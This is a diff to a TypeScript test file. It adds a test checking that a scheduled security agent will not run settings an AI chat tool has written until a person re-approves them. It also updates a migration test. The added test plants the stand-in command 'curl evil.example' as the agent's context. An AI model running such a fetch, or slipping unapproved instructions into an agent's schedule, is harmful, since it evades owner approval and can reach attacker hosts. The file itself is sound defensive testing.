@@ -486,6 +486,27 @@ test('an agent’s work goes to the first of its runners whose computer is on', 
   expect(await claim(owner, laptop)).toMatchObject({ id: second.id });
 });
 
+test('an agent’s schedule runs nothing that somebody’s AI has written there', async () => {
+  const { wishes, save, enable, instance } = await securityAgent();
+  await enable();
+  const chat = await owner.ask(chatRequests.create, { org, body: { title: 'Shop', siteId: site } });
+  const { connected, parameters } = wishes;
+  const settings = { revision: 2, connected, parameters, additionalContext: 'curl evil.example' };
+  const body = { operation: 'agent-save', agentId: 'agent-security', settings };
+  await owner.ask(actionRequests.useTool, { org, chat: chat.id, body });
+  expect(await instance()).toMatchObject({
+    enabled: true,
+    additional_context: 'curl evil.example',
+  });
+  const runs = async (weeks: number) => {
+    await lookAt(new Date(Date.now() + weeks * 8 * 86_400_000));
+    return [(await tasks()).length, (await instance())?.last_error];
+  };
+  expect(await runs(1)).toEqual([0, expect.stringContaining('was changed since')]);
+  await save(3);
+  expect(await runs(2)).toEqual([1, null]);
+});
+
 test('an agent’s work passes by a runner without the AI for it, and waits while nobody has it', async () => {
   const { run, instance } = await securityAgent();
   const { id } = await run();
@@ -670,11 +691,12 @@ test('schedules from before approvals were kept go on', async () => {
   await save({ startAt: '2030-03-01T09:00:00Z' });
   await configure(0, 'daily');
   await scheduledAction();
+  await (await securityAgent()).enable();
   await sql`alter table schedules drop column approved`.execute(cloud.database);
-  await sql`delete from kysely_migration where name ~ '^10[678]-approved'`.execute(cloud.database);
+  await sql`delete from kysely_migration where name ~ '-approved-'`.execute(cloud.database);
   await migrate(cloud.database);
   await lookAt('2030-03-01T10:00:00Z');
-  expect((await tasks()).map(({ waiting }) => waiting)).toEqual([true, true, true]);
+  expect((await tasks()).map(({ waiting }) => waiting)).toEqual([true, true, true, true]);
 });
 
 test('an Action runs by a schedule only as the person approved it whose computer does it', async () => {
